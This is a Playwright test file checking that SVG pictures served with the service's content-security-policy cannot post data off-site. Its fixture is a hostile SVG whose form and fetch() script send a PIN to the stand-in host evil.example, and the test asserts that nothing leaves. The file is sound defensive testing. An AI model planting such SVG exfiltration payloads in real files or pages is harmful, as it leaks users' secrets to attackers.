import { expect, test } from '@playwright/test';

// An SVG that tries to post a PIN off-site, by a form and by a script, once opened on its own.
const HOSTILE = `<svg xmlns="http://www.w3.org/2000/svg" width="400" height="300">
  <foreignObject width="400" height="300">
    <form xmlns="http://www.w3.org/1999/xhtml" action="https://evil.example/steal" method="get">
      <input name="pin" value="1234"/><button type="submit">Envoyer</button>
    </form>
  </foreignObject>
  <script>fetch('https://evil.example/script?pin=1234')</script>
</svg>`;

test('a picture opened on its own, with the policy the service gives pictures, sends nothing off-site', async ({
  page,
  request,
}) => {
  // The policy exactly as the service answers it for its pictures.
  const categories = (await (await request.get('/api/company_categories')).json()) as {
    icon_url: string;
  }[];
  const drawn = await request.get(new URL(categories[0].icon_url).pathname);
  expect(drawn.status()).toBe(200);
  const policy = drawn.headers()['content-security-policy'];
  expect(policy).toContain("form-action 'none'");

  const sent: string[] = [];
  await page.route('https://evil.example/**', async (route) => {
    sent.push(route.request().url());
    await route.fulfill({ body: 'stolen' });
  });
  await page.route('**/media/files/hostile.svg', (route) =>
    route.fulfill({
      status: 200,
      headers: {
        'content-type': 'image/svg+xml; charset=utf-8',
        'content-security-policy': policy,
        'x-content-type-options': 'nosniff',
      },
      body: HOSTILE,
    }),
  );
  await page.goto('/media/files/hostile.svg');
  await page.getByRole('button', { name: 'Envoyer' }).click();
  // Long enough for a form's navigation or a script's request to have left.
  await page.waitForTimeout(1000);
  expect(sent).toEqual([]);
  expect(new URL(page.url()).pathname).toBe('/media/files/hostile.svg');
});
